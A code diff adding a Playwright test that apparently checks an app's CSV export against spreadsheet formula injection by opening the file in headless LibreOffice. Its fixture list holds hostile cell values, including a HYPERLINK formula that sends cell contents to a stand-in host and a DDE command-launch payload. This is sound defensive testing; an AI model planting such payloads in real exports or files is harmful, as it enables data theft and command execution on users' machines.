@@ -1,7 +1,43 @@
-import { readFileSync } from 'node:fs';
+import { execFileSync } from 'node:child_process';
+import { mkdtempSync, readdirSync, readFileSync, writeFileSync } from 'node:fs';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
 import type { Page } from '@playwright/test';
 import { read as readWorkbook, utils } from '@e965/xlsx';
 import { test, expect, seedStorage, readStorage } from './fixtures';
+import { hasLibreOffice } from './workbenchData';
+
+/**
+ * The cells LibreOffice makes of a CSV file when it opens it the way most exposed to formulas:
+ * UTF-8, quoted fields not forced to text, formulas evaluated. Saved as xlsx and read back.
+ */
+function libreOfficeCells(csvBytes: Buffer): Record<string, { t: string; v: unknown; f?: string }> {
+  const dir = mkdtempSync(join(tmpdir(), 'csv-'));
+  const csvFile = join(dir, 'schedule.csv');
+  writeFileSync(csvFile, csvBytes);
+  execFileSync(
+    'libreoffice',
+    [
+      `-env:UserInstallation=file://${dir}/profile`,
+      '--headless',
+      '--infilter=CSV:44,34,76,1,,0,false,true,false,false,false,-1,true',
+      '--convert-to',
+      'xlsx',
+      '--outdir',
+      dir,
+      csvFile,
+    ],
+    { stdio: 'pipe', timeout: 120_000 },
+  );
+  const xlsx = readdirSync(dir).find((name) => name.endsWith('.xlsx'));
+  if (!xlsx) throw new Error('LibreOffice wrote no xlsx');
+  const workbook = readWorkbook(readFileSync(join(dir, xlsx)));
+  const sheet = workbook.Sheets[workbook.SheetNames[0] ?? ''] ?? {};
+  return Object.fromEntries(Object.entries(sheet).filter(([key]) => !key.startsWith('!'))) as Record<
+    string,
+    { t: string; v: unknown; f?: string }
+  >;
+}
 
 type Item = Record<string, unknown>;
 let serial = 0;
@@ -155,6 +191,32 @@ test.describe('me tab', () => {
       'a\nb',
     ]);
     expect(rows[2]?.[8]).toBe('已完成');
+  });
+
+  test('fields a spreadsheet would run open in LibreOffice as text, not as formulas', async ({ page }) => {
+    test.skip(!hasLibreOffice, 'libreoffice is not installed (Debian: libreoffice-calc-nogui)');
+    const hostile = [
+      '=HYPERLINK("http://evil.example/?q="&A1,"点我")',
+      '+86 138 0013 8000',
+      '-1+2',
+      '@SUM(1+1)',
+      '\t=1+1',
+      '\r=1+1',
+      "=cmd|' /C calc'!A0",
+    ];
+    await openMeTab(page, [
+      item({ title: hostile[0], customer: hostile[1], location: hostile[2], notes: hostile[3] }),
+      item({ title: hostile[4], customer: hostile[5], location: hostile[6], notes: '普通备注' }),
+    ]);
+    const download = page.waitForEvent('download');
+    await row(page, '导出CSV').click();
+    const cells = libreOfficeCells(readFileSync((await (await download).path()) ?? ''));
+    expect(Object.values(cells).filter((cell) => cell.f !== undefined)).toEqual([]);
+    // title, customer, location and notes are columns A, F, G and J
+    const shown = ['A2', 'F2', 'G2', 'J2', 'A3', 'F3', 'G3'].map((ref) => cells[ref]?.v);
+    // LibreOffice reads a carriage return inside a quoted field as a line break
+    expect(shown).toEqual(hostile.map((text) => `'${text.replace('\r', '\n')}`));
+    expect(cells.J3?.v).toBe('普通备注');
   });
 
   test('an empty list exports nothing', async ({ page }) => {
